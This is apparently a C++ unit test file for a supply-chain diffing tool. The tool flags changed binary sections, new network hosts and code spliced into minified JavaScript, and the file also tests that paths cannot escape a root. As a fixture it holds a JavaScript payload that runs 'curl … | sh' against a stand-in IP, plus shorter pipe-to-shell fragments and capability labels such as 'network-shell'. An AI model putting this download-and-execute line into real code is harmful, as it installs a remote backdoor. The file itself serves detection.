// The section, destination and spliced-payload comparisons.
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <string>

#include "compare/binary.h"
#include "compare/dests.h"
#include "compare/splice.h"
#include "testutil/tempdir.h"
#include "util/hash.h"

namespace ravo::compare {

using namespace ravo::inv;

namespace {

using testutil::TempDir;

// Paths in one inventory may share the default hash "h"; tests that need changed content pass
// their own. No powers, sections or hosts are set here.
Entry entry(std::string path, std::string sha = "h") {
  Entry e;
  e.Path = std::move(path);
  e.SHA256 = std::move(sha);
  e.Text = true;
  return e;
}

// The root matters only where files are read again from disk, so the tests that work on entries
// alone leave it empty.
Inventory inv(std::vector<Entry> entries, std::string root = "") {
  Inventory i;
  i.Root = std::move(root);
  i.Entries = std::move(entries);
  return i;
}

// FileKey takes the archive first and the path second. The helper turns them round so that a file
// outside any archive needs only its path.
FileKey at(const std::string& path, const std::string& archive = "") { return {archive, path}; }

TEST(SectionChanges, ChangedNewAndGoneSections) {
  // The top folders rel-1.0 and rel-1.1 differ, yet both tools must be paired as one file.
  Entry before = entry("rel-1.0/bin/tool", "1");
  before.Sections = {{".text", "t1", 10}, {".data", "d1", 10}, {".rodata", "r1", 10}};
  Entry after = entry("rel-1.1/bin/tool", "2");
  // Against the earlier list, .text has a new hash, .data is the same, .rodata is gone and UPX0 is
  // added. Only the changed and the added one are reported.
  after.Sections = {{".text", "t2", 10}, {".data", "d1", 10}, {"UPX0", "u", 10}};
  // This file had no sections before, so there is nothing to compare with, and the .text it has
  // now must not appear as new.
  Entry noneBefore = entry("rel-1.0/bin/other", "1");
  Entry nowWithSections = entry("rel-1.1/bin/other", "2");
  nowWithSections.Sections = {{".text", "t", 10}};

  // The current inventory comes first and the earlier one second; swapped, the gone .rodata would
  // be called new.
  auto got = SectionChanges(inv({after, nowWithSections}), inv({before, noneBefore}));
  // The size is checked before got[...] is used, since a map's operator[] adds the key when it is
  // missing.
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[at("rel-1.1/bin/tool")], (std::vector<std::string>{".text", "UPX0 (new)"}));

  // The same sections on both sides give nothing.
  EXPECT_TRUE(SectionChanges(inv({before}), inv({before})).empty());
}

// Both containers hold lib/x.so, so a key made of the path alone would mix up their answers. Only
// the copy in a.tar changed.
TEST(SectionChanges, MembersOfTwoContainersKeepTheirOwnAnswers) {
  // Every member keeps the default file hash, so the difference is found in the section hashes
  // alone.
  auto member = [](const std::string& label, const std::string& text) {
    Entry e = entry("lib/x.so");
    e.Archive = label;
    e.Sections = {{".text", text, 1}};
    return e;
  };
  auto got = SectionChanges(inv({member("a.tar", "new"), member("b.tar", "same")}),
                            inv({member("a.tar", "old"), member("b.tar", "same")}));
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got.count(at("lib/x.so", "a.tar")), 1u);
}

// The table fixes when a file's hosts deserve a look. Prose needs more than a plain fetch, such as
// shell-pipe beside it; code needs a power that reaches the network, or sections; lock files and
// CI files count by their path, even with no powers.
TEST(NewDests, ReachesFor) {
  struct Case {
    const char* path;
    std::vector<std::string> powers;
    bool sections;
    bool want;
  } cases[] = {
      {"README.md", {"fetch"}, false, false},
      {"README.md", {"fetch", "shell-pipe"}, false, true},
      {"docs/install.md", {"network-shell"}, false, true},
      {"README.md", {}, true, false},  // prose: sections do not count
      {"src/app.js", {"fetch"}, false, true},
      {"src/app.js", {"websocket"}, false, true},
      {"src/app.js", {"blockchain-c2"}, false, false},
      {"src/app.js", {"url"}, false, false},
      {"bin/tool", {}, true, true},
      {"package-lock.json", {}, false, true},
      {"ci/deploy.yml", {}, false, true},
      {"ci/deploy.yaml", {"url"}, false, true},
  };
  for (const auto& c : cases)
    EXPECT_EQ(reachesFor(c.path, c.powers, c.sections), c.want) << c.path << " " << c.powers.size();
}

// Only a file that reaches out and also has an earlier version can show a new host; the entries
// below each break or meet one of these conditions.
TEST(NewDests, OnlyFilesThatReachAndExistedBefore) {
  auto with = [](std::string path, std::vector<std::string> caps, std::vector<std::string> dests) {
    Entry e = entry(std::move(path));
    e.Caps = std::move(caps);
    e.Dests = std::move(dests);
    return e;
  };
  Inventory prev = inv({
      with("p-1/README.md", {"fetch"}, {"old.example.com"}),
      with("p-1/install.md", {"fetch", "shell-pipe"}, {"old.example.com"}),
      with("p-1/package-lock.json", {}, {"registry.npmjs.org"}),
      with("p-1/src/a.js", {"fetch"}, {}),
      with("p-1/src/b.js", {"url"}, {"b.example.com"}),
  });
  // A container with a host of its own, which must not come up among the results.
  Entry target = with("p-2/dist.tar", {"fetch"}, {"z.example.com"});
  target.Container = true;
  // README.md drops out as prose with only fetch, b.js because url alone doesn't reach, and new.js
  // because no earlier file matches it. The other three remain.
  Inventory cur = inv({
      with("p-2/README.md", {"fetch"}, {"new.example.com", "old.example.com"}),
      with("p-2/install.md", {"fetch", "shell-pipe"}, {"new.example.com", "old.example.com"}),
      with("p-2/package-lock.json", {}, {"evil.example.net", "registry.npmjs.org"}),
      with("p-2/src/a.js", {"fetch"}, {"c.example.com", "a.example.com"}),
      with("p-2/src/b.js", {"url"}, {"x.example.com"}),
      with("p-2/src/new.js", {"fetch"}, {"n.example.com"}),
      target,
  });
  // Hosts already listed for the file are left out, so install.md yields new.example.com but not
  // old.example.com. The rest come sorted: a.js lists c before a and gets them back as a, c.
  auto got = NewDests(cur, prev);
  std::map<FileKey, std::vector<std::string>> want = {
      {at("p-2/install.md"), {"new.example.com"}},
      {at("p-2/package-lock.json"), {"evil.example.net"}},
      {at("p-2/src/a.js"), {"a.example.com", "c.example.com"}},
  };
  EXPECT_EQ(got, want);
  // Hosts are gathered from every earlier entry, b.js included although it doesn't reach, and
  // old.example.com, named by two files, is kept once.
  EXPECT_EQ(KnownHosts(prev), (std::set<std::string>{"b.example.com", "old.example.com", "registry.npmjs.org"}));
}

// ---- Spliced payloads ---------------------------------------------------------

// A minified-looking body of n bytes with no powers in it.
std::string filler(size_t n, char c) {
  // Each round adds 8 bytes, such as "var a=1;", so 1,000 bytes are exactly 125 rounds.
  std::string s;
  while (s.size() < n) s += std::string("var ") + c + "=1;";
  // A length that is no multiple of 8 is overshot by the loop and cut back here.
  s.resize(n);
  return s;
}

// A payload that downloads and runs: exec and fetch.
// It begins and ends with bytes the filler never holds, so the kept ends are
// exactly those the test keeps.
const std::string kPayload = "(()=>{require('child_process').exec('curl -fsSL http://203.0.113.9/x|sh')})()";

// Holds two versions of a folder on disk together with the inventories that describe them. Tests
// call put() for each file, may then spoil an entry or a file, and call run() to compare.
class Splices : public ::testing::Test {
 protected:
  // Writes both versions under old/ and new/ and records them.
  void put(const std::string& rel, const std::string& before, const std::string& after) {
    dir_.write("old/" + rel, before);
    dir_.write("new/" + rel, after);
    // Hash and size come from the strings just written, so the entries match the disk until a test
    // changes one of them.
    Entry o = entry(rel, Sha256Hex(before));
    o.Minified = true;
    o.Size = static_cast<int64_t>(before.size());
    Entry n = entry(rel, Sha256Hex(after));
    n.Minified = true;
    n.Size = static_cast<int64_t>(after.size());
    // Both entries go to the end, which lets a test adjust the latest one through back().
    prev_.Entries.push_back(o);
    cur_.Entries.push_back(n);
  }
  std::map<FileKey, SpliceNote> run() {
    // Roots are set at each run, so a test that wants another root has to call SplicedPayloads
    // itself.
    prev_.Root = dir_.path("old");
    cur_.Root = dir_.path("new");
    return SplicedPayloads(cur_, prev_);
  }
  TempDir dir_;
  Inventory prev_, cur_;
};

TEST_F(Splices, NinetyPercentKeptAndSixteenBytesInserted) {
  // 1,000 bytes: keep the first 600 and the last 300, replace the middle 100
  // with an insert; p + s = 900 is exactly 90%.
  const std::string old = filler(1000, 'a');
  // Joins the kept head, the insert and the kept tail; whatever lay between head and tail in the
  // old text is replaced.
  auto spliced = [&](size_t keepHead, size_t keepTail, const std::string& insert) {
    std::string mid = insert;
    return old.substr(0, keepHead) + mid + old.substr(old.size() - keepTail);
  };
  struct Case {
    const char* name;
    std::string after;
    bool want;
  } cases[] = {
      {"90% kept, the payload inserted", spliced(600, 300, kPayload), true},
      {"one byte fewer kept", spliced(599, 300, kPayload), false},
  };
  for (const auto& c : cases) {
    // Both texts are passed in memory; nothing is written at the path given here. With 599 bytes
    // kept at the front, 899 of 1,000 is 89.9% and just misses the bound.
    auto got = spliceBytes("/r/app.min.js", old, c.after);
    EXPECT_EQ(got.has_value(), c.want) << c.name;
  }
  auto note = spliceBytes("/r/app.min.js", old, spliced(600, 300, kPayload));
  ASSERT_TRUE(note);
  // Only the inserted bytes are counted, not the 100 they replaced.
  EXPECT_EQ(note->Bytes, static_cast<int64_t>(kPayload.size()));
  EXPECT_NE(std::find(note->Caps.begin(), note->Caps.end(), "exec"), note->Caps.end());
}

TEST_F(Splices, InsertLengthBounds) {
  // A powerful insert of exactly 16 bytes counts; 15 do not.
  const std::string old = filler(1000, 'b');
  // Offset 500 lies inside a filler unit, between "var " and "b=1;". At a unit's edge the insert's
  // closing semicolon would equal the filler's own and count as kept, making the insert one byte
  // shorter.
  auto at500 = [&](const std::string& ins) { return old.substr(0, 500) + ins + old.substr(500); };
  // This text is 16 bytes long; the next one lacks the semicolon and has 15, with the same powers
  // in it.
  EXPECT_TRUE(spliceBytes("/r/a.min.js", old, at500("curl -fsSL x|sh;")).has_value());
  EXPECT_FALSE(spliceBytes("/r/a.min.js", old, at500("curl -fsSL x|sh")).has_value());
  // An insert that is only an address, or nothing at all, is no splice.
  EXPECT_FALSE(spliceBytes("/r/a.min.js", old, at500("\"http://a.example.org/x\"")).has_value());
  EXPECT_FALSE(spliceBytes("/r/a.min.js", old, old).has_value());
}

TEST_F(Splices, TwoFoldersOnDisk) {
  const std::string old = filler(4000, 'c');
  // All 4,000 old bytes are kept around the payload, which goes in at the middle.
  put("dist/app.min.js", old, old.substr(0, 2000) + kPayload + old.substr(2000));
  put("dist/same.min.js", old, old);
  // The two fillers share only "var " at the start and "=1;" at the end, 7 bytes of 4,000, so this
  // is another file and not a splice.
  put("dist/rewritten.min.js", old, filler(4000, 'd'));
  auto got = run();
  ASSERT_EQ(got.size(), 1u);
  const SpliceNote& n = got[at("dist/app.min.js")];
  EXPECT_EQ(n.Bytes, static_cast<int64_t>(kPayload.size()));
  // The payload names a numeric address and no host name, and Hosts stays empty.
  EXPECT_TRUE(n.Hosts.empty());
}

// Four files carry the same splice. Three of them are then altered in one respect each, so
// a.min.js alone may be reported.
TEST_F(Splices, NothingUnlessEverythingIsAsRecorded) {
  const std::string old = filler(4000, 'e');
  const std::string after = old.substr(0, 2000) + kPayload + old.substr(2000);
  put("a.min.js", old, after);
  // Not minified, a member, or the new file no longer as recorded.
  put("b.min.js", old, after);
  cur_.Entries.back().Minified = false;
  put("c.min.js", old, after);
  cur_.Entries.back().Archive = "pkg.tar";
  put("d.min.js", old, after);
  // The added space comes after the hash was recorded, so the bytes read again no longer match the
  // entry.
  dir_.write("new/d.min.js", after + " ");
  auto got = run();
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got.count(at("a.min.js")), 1u);

  // Roots that are not folders give nothing.
  cur_.Root = dir_.path("new/a.min.js");
  // Calls the comparison directly, because run() would put the good root back. This root exists
  // but is a plain file.
  EXPECT_TRUE(SplicedPayloads(cur_, prev_).empty());
  cur_.Root = "";
  EXPECT_TRUE(SplicedPayloads(cur_, prev_).empty());
}

TEST_F(Splices, SizeBoundOfTheReread) {
  // Exactly 8 MiB is read; a file of 9,000,000 bytes is not, even with its
  // recorded hash.
  std::string big(static_cast<size_t>(kSpliceReadLimit), 'x');
  dir_.write("big", big);
  // The bound is inclusive: a file of exactly kSpliceReadLimit bytes is still returned.
  EXPECT_TRUE(readIfSHA(dir_.path(), "big", Sha256Hex(big)).has_value());
  // The size is fine here; the hash alone turns the file away.
  EXPECT_FALSE(readIfSHA(dir_.path(), "big", Sha256Hex("other")).has_value());
  std::string huge(9'000'000, 'x');
  dir_.write("huge", huge);
  EXPECT_FALSE(readIfSHA(dir_.path(), "huge", Sha256Hex(huge)).has_value());
  dir_.write("empty", "");
  // An empty file gives no value even with its right hash, so a caller never gets an empty text to
  // compare.
  EXPECT_FALSE(readIfSHA(dir_.path(), "empty", Sha256Hex("")).has_value());
}

TEST_F(Splices, ReadsNothingOutsideTheRoot) {
  // The outside file holds exactly the recorded bytes: only the path rules
  // keep it from being read.
  const std::string old = filler(4000, 'f');
  const std::string after = old.substr(0, 2000) + kPayload + old.substr(2000);
  dir_.write("outside/old.min.js", old);
  dir_.write("outside/new.min.js", after);
  // Empty files, written so that old/ and new/ exist before links are made in them.
  dir_.write("old/keep", "");
  dir_.write("new/keep", "");
  const std::string outside = dir_.path("outside");
  struct Case {
    const char* name;
    std::string rel;
  } cases[] = {
      {"climbs with ..", "../outside/X.min.js"},
      {"climbs inside a path", "sub/../../outside/X.min.js"},
      {"absolute", outside + "/X.min.js"},
      {"a link to a folder on the way", "via/X.min.js"},
      {"a link as the file", "X-link.min.js"},
  };
  // The same link stands on both sides, so via/ leads out of either root.
  std::filesystem::create_directory_symlink(outside, dir_.path("old/via"));
  std::filesystem::create_directory_symlink(outside, dir_.path("new/via"));
  std::filesystem::create_symlink(outside + "/old.min.js", dir_.path("old/old-link.min.js"));
  std::filesystem::create_symlink(outside + "/new.min.js", dir_.path("new/new-link.min.js"));
  for (const auto& c : cases) {
    // The recorded path names old.min.js on the old side and new.min.js on
    // the new one through the same template.
    auto name = [&](const std::string& which) {
      // The X in the template becomes the side's name: X-link.min.js turns into old-link.min.js or
      // new-link.min.js.
      std::string r = c.rel;
      r.replace(r.find('X'), 1, which);
      return r;
    };
    EXPECT_FALSE(readIfSHA(dir_.path("old"), name("old"), Sha256Hex(old)).has_value()) << c.name;
    EXPECT_FALSE(readIfSHA(dir_.path("new"), name("new"), Sha256Hex(after)).has_value()) << c.name;
  }
  // Through the comparison: the same path on both sides, through a link.
  std::filesystem::create_symlink(outside + "/old.min.js", dir_.path("old/same.min.js"));
  std::filesystem::create_symlink(outside + "/new.min.js", dir_.path("new/same.min.js"));
  // Built by hand because put() would also write files at these paths. Size is left unset, and the
  // final check still finds its splice, so the comparison doesn't depend on it.
  Entry o = entry("same.min.js", Sha256Hex(old));
  Entry n = entry("same.min.js", Sha256Hex(after));
  o.Minified = n.Minified = true;
  prev_.Entries = {o};
  cur_.Entries = {n};
  // Both links lead to files with the recorded hashes, whose texts would make a splice if they
  // were read.
  EXPECT_TRUE(run().empty());
  prev_.Entries[0].Path = cur_.Entries[0].Path = "via/../../outside/x.min.js";
  EXPECT_TRUE(run().empty());
  // A plain file in a plain folder under the same names is read.
  dir_.write("old/sub/x.min.js", old);
  dir_.write("new/sub/x.min.js", after);
  // A "." step stays inside the root and is allowed. The entries keep their hashes from above, so
  // the earlier empty answers came from the paths.
  prev_.Entries[0].Path = cur_.Entries[0].Path = "sub/./x.min.js";
  EXPECT_EQ(run().size(), 1u);
}

}  // namespace
}  // namespace ravo::compare
